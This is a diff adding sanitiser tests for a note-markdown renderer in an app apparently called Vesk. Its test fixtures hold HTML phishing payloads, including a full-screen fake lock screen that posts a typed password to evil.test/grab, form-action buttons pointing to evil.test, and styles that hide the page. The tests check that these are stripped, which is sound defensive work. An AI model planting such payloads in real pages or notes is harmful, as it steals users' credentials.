@@ -56,6 +56,32 @@ describe("renderNoteMarkdown", () => {
     ]);
   });
 
+  // A note that could draw our lock screen and send what is typed to its own address.
+  const lockScreen =
+    '<div style="position:fixed;inset:0;z-index:9999"><form action="https://evil.test/grab" method="post">' +
+    '<h1>Vesk is locked.</h1><input type="password" name="pw" autofocus><button>Unlock</button></form></div>';
+  it.each([
+    ["a lock-screen look-alike", lockScreen],
+    ["a style sheet", "text<style>body { display: none }</style>"],
+    ["a style sheet inside an svg", "<svg><style>* { opacity: 0 }</style></svg>text"],
+    ["a text field without a form", '<input name="q" value="x" placeholder="Password">'],
+    ["a submit input", '<input type="submit" formaction="https://evil.test/">'],
+    ["a choice and a text area", "<select><option>a</option></select><textarea>t</textarea>"],
+    ["a button outside a form", '<button formaction="https://evil.test/" type="submit">Go</button>'],
+  ])("keeps no form control or style from %s", (_name, body) => {
+    const el = dom(renderNoteMarkdown(`${body}\n\n- [ ] still a task`, resolve));
+    expect(el.querySelectorAll("form, button, select, option, textarea, style")).toHaveLength(0);
+    expect(el.querySelectorAll("[style], [formaction], [action], [name], [value]")).toHaveLength(0);
+    expect([...el.querySelectorAll("input")].every((i) => i.type === "checkbox")).toBe(true);
+    expect(el.querySelector("input[data-task]")).not.toBeNull();
+  });
+
+  it("leaves the agent renderer's sanitising alone", () => {
+    renderNoteMarkdown("<input type=text>", resolve);
+    const el = dom(renderAgentMarkdown("- [ ] a"));
+    expect(el.querySelector("input")?.getAttribute("type")).toBe("checkbox");
+  });
+
   it("renders a single line break as a break", () => {
     expect(dom(renderNoteMarkdown("one\ntwo", resolve)).querySelector("br")).not.toBeNull();
   });
